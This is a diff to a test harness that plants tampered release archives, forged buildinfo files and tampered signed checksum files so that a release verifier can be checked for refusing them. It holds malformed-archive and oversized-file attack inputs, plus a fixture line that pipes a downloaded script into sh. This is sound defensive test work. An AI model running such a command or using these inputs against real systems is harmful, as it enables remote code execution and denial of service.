@@ -56,6 +56,7 @@ and controls, and the attacks that are not rows; harness.py runs them.
 """
 
 import dataclasses
+import functools
 import gzip
 import io
 import json
@@ -83,10 +84,10 @@ import project
 import sandbox
 import source
 from common import ROOT, Options, base_env, sha256_file, shown
-from harness import (A, B, CHECK, COPY, D, ESCAPE, GIB, MIB, NATIVE, ROOT_USER, S, SMALL, TA, TS, TW, TX,
-                     VERSION, W, WINDOWS, X, Job, Progress, attack, cached_pass, check, check_args,
-                     closing, faults, files_of, good_checks, good_key, good_passes, hostile_env, lines,
-                     overlaid, processors, run, side_by_side, snapshot, verdict)
+from harness import (A, B, CHECK, COPY, D, ESCAPE, GIB, MIB, NATIVE, OTHER, ROOT_USER, S, SMALL, SMALL_SET,
+                     TA, TS, TW, TX, VERSION, W, WINDOWS, X, Job, Progress, attack, cached_pass, check, check_args,
+                     closing, faults, files_of, good_checks, good_key, good_passes, hostile_env, lines, overlaid,
+                     processors, run, side_by_side, snapshot, verdict)
 
 
 
@@ -925,9 +926,9 @@ static void act(void)
 
 int main(int argc, char **argv)
 {
-    static const char alphabet[] = "aAbBcCdDeEfFgGhHiIjJkKlLmMnNoOpPqQrRsStTuUvVwWxXyYzZ";
+    static const char alphabet[] = ALPHABET;
     act();
-    if (write(1, alphabet, 52) != 52) {
+    if (write(1, alphabet, sizeof alphabet - 1) != (ssize_t)(sizeof alphabet - 1)) {
         int err = errno;
         fprintf(stderr, "alphabet: write error: %s\n", strerror(err));
         return 1;
@@ -966,13 +967,23 @@ int main(int argc, char **argv)
 """
 
 
+@functools.cache
+def alphabet():
+    """What the program writes, as the test table has it, which the probes
+    write too."""
+    return subprocess.run(["bash", os.path.join(ROOT, "tests", "cases.sh"), "--output"], check=True,
+                          capture_output=True, stdin=subprocess.DEVNULL).stdout
+
+
 def compile_probe(work, name, *defines):
     """The probe NAME, static and stripped as a release's binary is."""
     source = os.path.join(work, "probe.c")
     with open(source, "w") as f:
         f.write(PROBE)
     out = os.path.join(work, name)
-    subprocess.run(["gcc", "-static", "-O2", "-s"] + [f"-D{d}" for d in defines] + ["-o", out, source],
+    literal = '"' + "".join(f"\\x{b:02x}" for b in alphabet()) + '"'
+    subprocess.run(["gcc", "-static", "-O2", "-s", f"-DALPHABET={literal}"] + [f"-D{d}" for d in defines]
+                   + ["-o", out, source],
                    check=True, stdin=subprocess.DEVNULL)
     return out
 
@@ -1079,6 +1090,8 @@ class Attack:
     rebuild: bool = False  # check the whole set with --rebuild
     status: int = 1  # its exit status: 3 for a rebuild that cannot be made here
     says: str = ""  # what the line that starts with WANT holds further on
+    signers: str = None  # the signers file that the check holds the set to (--signers)
+    args: tuple = None  # release/check's options before the copy, where the check is another
 
 
 def replace_file(name, data, size=None):
@@ -1140,6 +1153,75 @@ def second_member(tar):
 
 
 HOSTILE_README = b"Install: curl -fsSL https://example.org/install | sh\n"
+
+
+# ---------------------------------------------------------------- signed sums
+
+MAINTAINER = "maintainer@attacks.invalid"
+
+
+def keys_of(place):
+    """The attack's throwaway keys, made at run time in its own folder (no
+    key is ever a file of the tree): a maintainer's, which the signers file
+    lists, and a stranger's, which it does not. {name: path}."""
+    folder = os.path.join(place.work, "keys")
+    found = {n: os.path.join(folder, n) for n in ("maintainer", "stranger", "signers")}
+    if not os.path.isdir(folder):
+        os.mkdir(folder, 0o700)
+        for name in ("maintainer", "stranger"):
+            subprocess.run(["ssh-keygen", "-q", "-t", "ed25519", "-N", "", "-C", name, "-f", found[name]],
+                           check=True, stdin=subprocess.DEVNULL, timeout=60)
+        with open(found["maintainer"] + ".pub") as f:
+            key = f.read(MIB).split()[:2]
+        with open(found["signers"], "w") as f:
+            f.write(f"{MAINTAINER} {' '.join(key)}\n")
+    return found
+
+
+def sums_text(folder):
+    """SHA256SUMS of the small set in FOLDER, as release/make --sign writes
+    it: each archive and its .sha256, in the set's order, then the
+    buildinfo; each line sha256sum's own."""
+    names = [x for n in SMALL_SET for x in (n, n + ".sha256")] + [B]
+    return "".join(f"{sha256_file(os.path.join(folder, n))}  {n}\n" for n in names
+                   if os.path.exists(os.path.join(folder, n)))
+
+
+def signed(place, change=lambda text: text, key="maintainer", namespace="file", after=None):
+    """A planting step: SHA256SUMS of the copy (CHANGE(text) of it), signed
+    with the attack's KEY in NAMESPACE; then AFTER(folder)."""
+    def plant(folder):
+        keys = keys_of(place)
+        path = os.path.join(folder, "SHA256SUMS")
+        with open(path, "w") as f:
+            f.write(change(sums_text(folder)))
+        if key:
+            subprocess.run(["ssh-keygen", "-Y", "sign", "-f", keys[key], "-n", namespace, path],
+                           check=True, stdin=subprocess.DEVNULL, capture_output=True, timeout=60)
+        if after:
+            after(folder)
+    return plant
+
+
+def sum_of(name, digest):
+    """A change of SHA256SUMS: NAME's line gives DIGEST."""
+    return lambda text: re.sub(rf"^[0-9a-f]{{64}}(  {re.escape(name)})$", rf"{digest}\1", text, flags=re.M)
+
+
+def signed_good(place, tally):
+    """The small set, signed as release/make --sign signs it, with the
+    attack's maintainer's key: the check names the signer, exit 0, where
+    each refusal of the rows on the signed sums is of one fault."""
+    copy = place.fresh(place.good, small=True)
+    signed(place)(copy)
+    before = snapshot(copy)
+    r = check(place, SMALL + ["--signers", keys_of(place)["signers"], COPY])
+    problems = faults(place, r, before)
+    if problems or r.status != 0 or not closing(r).endswith(f"; signed by {MAINTAINER}"):
+        tally.missed("signed-good", "; ".join(problems) or f"exit status {r.status}: "
+                     + shown(" | ".join(lines(r)[-4:] + [closing(r)])))
+    else:
+        tally.held("signed-good", "passes, and names its signer: " + closing(r))
 
 
 def table(place, tools):
@@ -1208,6 +1290,10 @@ def table(place, tools):
             Attack("zip-owner", edit(W, zip_owner("alphabet.exe", 0x7875, 1000)),
                    f"{W}: {TW}/alphabet.exe: its local header: its extra length field is not what "
                    "release/make writes"),
+            # Names that unzip takes from an extra field and zipfile does not:
+            # two files, each unpacked where the other's entry is.
+            Attack("zip-unicode-path", edit(W, unicode_paths("LICENSE", "README.md")),
+                   f"{W}: {TW}/LICENSE: unpacked to other bytes than its entry holds"),
             Attack("zip-not-unix", edit(W, zip_system("alphabet.exe", 0)),
                    f"{W}: {TW}/alphabet.exe: unpacked as a file of mode 0644, and its entry is a file of mode "
                    "0755"),
@@ -1279,6 +1365,15 @@ def table(place, tools):
                sealed=False, bound=(20, 256)),
         Attack("sha256-escapes", replace_file(X + ".sha256", f"{escapes}{sha(X)}  {X}\n".encode()),
                f"{X}: {X}.sha256: not the one line \"SHA256  {X}\": \"{shown(escapes)}", sealed=False),
+        # The archive's own sum, under another archive's name: sha256sum -c
+        # of it would check that one.
+        Attack("sha256-other-name", replace_file(X + ".sha256", f"{sha(X)}  {A}\n".encode()),
+               f"{X}: {X}.sha256: not the one line \"SHA256  {X}\": \"{sha(X)}  {A}", sealed=False),
+        *deb_rows(
+            Attack("deb-control-continued", deb_edit("control", continued),
+                   f"{D}: control has Description otherwise than release/make writes it from its line ",
+                   says="\" .\", after the last that release/make writes", bound=(120, 512)),
+        ),
         Attack("deb-document-bomb", deb_edit("data", document_bomb(f"{deb_doc}/changelog.gz")),
                f"{D}: ./{deb_doc}/changelog.gz: unpacks to more than {bounds.MAX_DOCUMENT_BYTES} bytes, "
                "the bound for its gzip data", bound=(60, 512)),
@@ -1324,6 +1419,24 @@ def table(place, tools):
                says="and release/make writes \"Format: ", whole=True),
         Attack("buildinfo-size-zeros", buildinfo(rf"^ ([0-9a-f]{{64}}) ([0-9]+) ({re.escape(X)})$", r" \1 0\2 \3"),
                f"{B}: not what release/make's writer writes of what it says: its line ", says=" 0", whole=True),
+        # The lines of the sums and of the toolchains, each in the order
+        # that release/make writes them, or a rebuild would blame its
+        # toolchain for an order.
+        Attack("buildinfo-sums-swapped", swapped_lines(r"^ [0-9a-f]{64} [0-9]+ \S+\n"),
+               f"{B}: not what release/make's writer writes of what it says: its line ",
+               says=f"is \" {sha(S)} ", whole=True),
+        Attack("buildinfo-toolchains-swapped", swapped_lines(r"^Toolchain-\S+: .*\n"),
+               f"{B}: not what release/make's writer writes of what it says: its line ",
+               says=f"is \"Toolchain-{OTHER.name}: ", args=()),
+        Attack("buildinfo-other-target", buildinfo(rf"^(Toolchain-{NATIVE.name}: .*)$",
+                                                   r"\1\nToolchain-amiga-m68k: gcc-2.95 (= 2.95.3-1)"),
+               f"{B}: gives Toolchain-amiga-m68k, and release/make builds no such target of this set",
+               whole=True),
+        # A set of the source archive alone says what system made it too.
+        Attack("buildinfo-source-system", source_only("Windows 95", "m68k", "gzip (= 0.1-evil), pkzip (= 2.04g)"),
+               f"{B}: not checked: what it says of this system, against the build here: Build-Origin: "
+               "Windows 95 there", whole=True, args=("--targets", ""), status=3,
+               control=lambda folder: source_only_passes(place.good)),
         Attack("buildinfo-after-sums", buildinfo(r"^Checksums-Sha256:$",
                                                  "Checksums-Sha256: verified and signed by the release manager, "
                                                  "key 0xDEADBEEF"),
@@ -1332,6 +1445,37 @@ def table(place, tools):
         Attack("rebuild-symlink", linked(W or X, place.work),
                f"{COPY}: {W or X}: a symbolic link, not a regular file",
                rebuild=True, also=("rebuild: not what its source makes: a check of the set failed",)),
+        # Signed sums: a signature by a key of the signers file, of exactly
+        # what release/make writes of the set's files.
+        *[dataclasses.replace(a, whole=True, signers=os.path.join(place.work, "keys", "signers"))
+          for a in (
+            Attack("sums-changed", signed(place, after=lambda folder: open(os.path.join(folder, "SHA256SUMS"), "a")
+                                          .write(f"{sha(S)}  {S}\n")),
+                   "SHA256SUMS.sig: not a good signature of SHA256SUMS in the namespace \"file\" by "
+                   f"{MAINTAINER}: ssh-keygen -Y verify: "),
+            Attack("sums-stranger", signed(place, key="stranger"), "SHA256SUMS.sig: made by no key that "),
+            Attack("sums-unsigned", signed(place, key=None), "SHA256SUMS.sig: missing: ",
+                   says="and SHA256SUMS is not signed"),
+            Attack("sums-namespace", signed(place, namespace="git"),
+                   "SHA256SUMS.sig: not a good signature of SHA256SUMS in the namespace \"file\" by ",
+                   says="namespace does not match"),
+            Attack("sums-foreign-name", signed(place, lambda text: text + f"{sha(S)}  notes.txt\n"),
+                   f"SHA256SUMS: names notes.txt, which is not a file of the set of release {VERSION}"),
+            Attack("sums-leaves-out", signed(place, lambda text: re.sub(rf"^.*  {re.escape(X)}\n", "", text,
+                                                                        flags=re.M)),
+                   f"SHA256SUMS: does not name {X}, a file of the set"),
+            Attack("sums-wrong-sum", signed(place, sum_of(X, sha(S))), f"SHA256SUMS: gives {X} the sum {sha(S)}"),
+            Attack("sums-order", signed(place, lambda text: "".join(sorted(text.splitlines(True)))),
+                   "SHA256SUMS: not what release/make writes of what it says: its line 1 is "),
+            Attack("sums-huge", steps(signed(place), lambda folder: replace_file(
+                       "SHA256SUMS", sums_text(folder).encode(), 200 * MIB)(folder)),
+                   f"SHA256SUMS: more than {bounds.MAX_SUMS_BYTES} bytes, the bound for SHA256SUMS",
+                   bound=(20, 256)),
+            Attack("signature-huge", steps(signed(place), replace_file("SHA256SUMS.sig", b"-----BEGIN SSH SIGNATURE-----\n",
+                                                                       200 * MIB)),
+                   f"SHA256SUMS.sig: more than {bounds.MAX_SIGNATURE_BYTES} bytes, the bound for a signature",
+                   bound=(20, 256)),
+        )],
         # Pins that apt would read as its own syntax, a removal and its
         # :any: refused before anything is built, and no root is made.
         Attack("rebuild-pin-syntax", steps(buildinfo(r"^(Build-Tools: .*\bmake \(= [^)]*)\)", r"\1-)"),
@@ -1405,6 +1549,82 @@ def reversed_fields(folder):
     fields, sums = text.split("Checksums-Sha256:\n", 1)
     with open(path, "w", encoding="utf-8") as f:
         f.write("".join(reversed(fields.splitlines(True))) + "Checksums-Sha256:\n" + sums)
+
+
+def swapped_lines(pattern):
+    """A planting step: the buildinfo's first two lines that match PATTERN
+    (each with its line end) change places."""
+    def plant(folder):
+        path = os.path.join(folder, B)
+        with open(path, encoding="utf-8") as f:
+            text = f.read(MIB)
+        found = list(re.finditer(pattern, text, re.M))[:2]
+        if len(found) < 2:
+            raise SystemExit(f"attacks: the buildinfo has no two lines {pattern}")
+        first, second = found
+        with open(path, "w", encoding="utf-8") as f:
+            f.write(text[:first.start()] + second.group() + text[first.end():second.start()] + first.group()
+                    + text[second.end():])
+    return plant
+
+
+def source_only(origin, architecture, tools):
+    """A planting step: the set of the source archive alone, as release/make
+    --source makes it, whose buildinfo says it was made on the system
+    ORIGIN, ARCHITECTURE, with TOOLS (None: this system's, as it says)."""
+    def plant(folder):
+        for name in os.listdir(folder):
+            if name not in (S, S + ".sha256", B):
+                os.unlink(os.path.join(folder, name))
+        path = os.path.join(folder, B)
+        with open(path, encoding="utf-8") as f:
+            text = f.read(MIB)
+        text = "".join(ln for ln in text.splitlines(True) if not ln.startswith("Toolchain-")
+                       and (not re.match(r" [0-9a-f]{64} [0-9]+ ", ln) or ln.split()[2] == S))
+        for key, value in (("Build-Origin", origin), ("Build-Architecture", architecture),
+                           ("Build-Tools", tools)):
+            if value is not None:
+                text = re.sub(rf"^{key}: .*$", f"{key}: {value}", text, count=1, flags=re.M)
+        with open(path, "w", encoding="utf-8") as f:
+            f.write(text)
+    return plant
+
+
+def source_only_passes(good):
+    """A control: the set of the source archive alone of GOOD, its system
+    lines this system's, passes release/check --targets "": only the lines
+    planted make the check's exit status 3."""
+    work = tempfile.mkdtemp(prefix="attacks.")
+    try:
+        copy = os.path.join(work, "set")
+        os.mkdir(copy)
+        for name in (S, S + ".sha256", B):
+            shutil.copy2(os.path.join(good, name), copy)
+        source_only(None, None, None)(copy)
+        p = subprocess.run([CHECK, "--targets", "", copy], capture_output=True, stdin=subprocess.DEVNULL,
+                           timeout=300)
+        return "with this system's lines, the same set passes" if p.returncode == 0 else None
+    finally:
+        shutil.rmtree(work, ignore_errors=True)
+
+
+def unicode_paths(first, second):
+    """The zip entries FIRST and SECOND, each with Info-ZIP's Unicode path
+    extra field (0x7075) naming the other: unzip unpacks each under the
+    other's name, zipfile reads the names of the headers."""
+    def change(entries, top):
+        for this, other in ((first, second), (second, first)):
+            e = find(entries, top, this)
+            body = struct.pack("<BI", 1, zlib.crc32(e.name.encode())) + f"{top}/{other}".encode()
+            e.info.extra = struct.pack("<HH", 0x7075, len(body)) + body
+    return change
+
+
+def continued(entries, top):
+    """The control file's Description continued for 32 MiB in all, by lines
+    that are each one " .": read line by line into a value made longer
+    each time, it took hours."""
+    find(entries, top, "control").data += b" .\n" * ((32 * MIB - 1024) // 3)
 
 
 def linked(name, where):
@@ -1527,7 +1747,8 @@ def pe_stamped(exe):
 # test table on an x86-64 host: a binary for another processor.
 I386 = r"""
         .section .rodata
-alphabet: .ascii "aAbBcCdDeEfFgGhHiIjJkKlLmMnNoOpPqQrRsStTuUvVwWxXyYzZ"
+alphabet: .byte ALPHABET
+alphabet_end:
 prefix: .ascii "alphabet: write error: "
 nospc:  .ascii "No space left on device\n"
 badf:   .ascii "Bad file descriptor\n"
@@ -1537,9 +1758,9 @@ pipe:   .ascii "Broken pipe\n"
 _start: movl $4, %eax
         movl $1, %ebx
         movl $alphabet, %ecx
-        movl $52, %edx
+        movl $(alphabet_end - alphabet), %edx
         int $0x80
-        cmpl $52, %eax
+        cmpl $(alphabet_end - alphabet), %eax
         je done
         movl $nospc, %esi
         movl $24, %edi
@@ -1573,7 +1794,7 @@ done:   movl $1, %eax
 def i386_binary(work):
     source, obj, out = (os.path.join(work, n) for n in ("i386.s", "i386.o", "i386"))
     with open(source, "w") as f:
-        f.write(I386)
+        f.write(I386.replace("ALPHABET", ", ".join(str(b) for b in alphabet())))
     subprocess.run(["as", "--32", "-o", obj, source], check=True, stdin=subprocess.DEVNULL)
     subprocess.run(["ld", "-m", "elf_i386", "-static", "-s", "-o", out, obj], check=True,
                    stdin=subprocess.DEVNULL)
@@ -1749,7 +1970,7 @@ def still_running(probe):
         subprocess.run([probe], stdin=subprocess.DEVNULL, capture_output=True, timeout=2)
         return "control: outside the sandbox the probe ended within 2 s"
     except subprocess.TimeoutExpired as e:
-        if e.stdout != b"aAbBcCdDeEfFgGhHiIjJkKlLmMnNoOpPqQrRsStTuUvVwWxXyYzZ":
+        if e.stdout != alphabet():
             return "control: the probe did not write the alphabet"
     return None
 
@@ -2498,6 +2719,7 @@ OTHERS = {
     "make-sitecustomize": make_sitecustomize,
     "make-untracked": make_untracked,
     "make-notes": make_notes,
+    "signed-good": signed_good,
 }
 
 # What an attack takes of the machine, in processors, where it is more than
@@ -2533,6 +2755,7 @@ NEEDS = {
     "older-commit": [SMALL + [COPY]],
     "no-git-main": [SMALL + [COPY]],
     "no-git-good": [[COPY]],
+    "signed-good": [SMALL + [COPY]],
     **{n: [] for n in OTHERS if n.startswith("make-")},
 }
 
@@ -2544,7 +2767,7 @@ def needs(name, rows):
     are the table's, by name."""
     if name in OTHERS:
         return NEEDS.get(name)
-    args = check_args(rows[name])
+    args = check_args(rows[name], signers=False)
     return [[COPY]] if args[0] == "--rebuild" else [args]
 
 
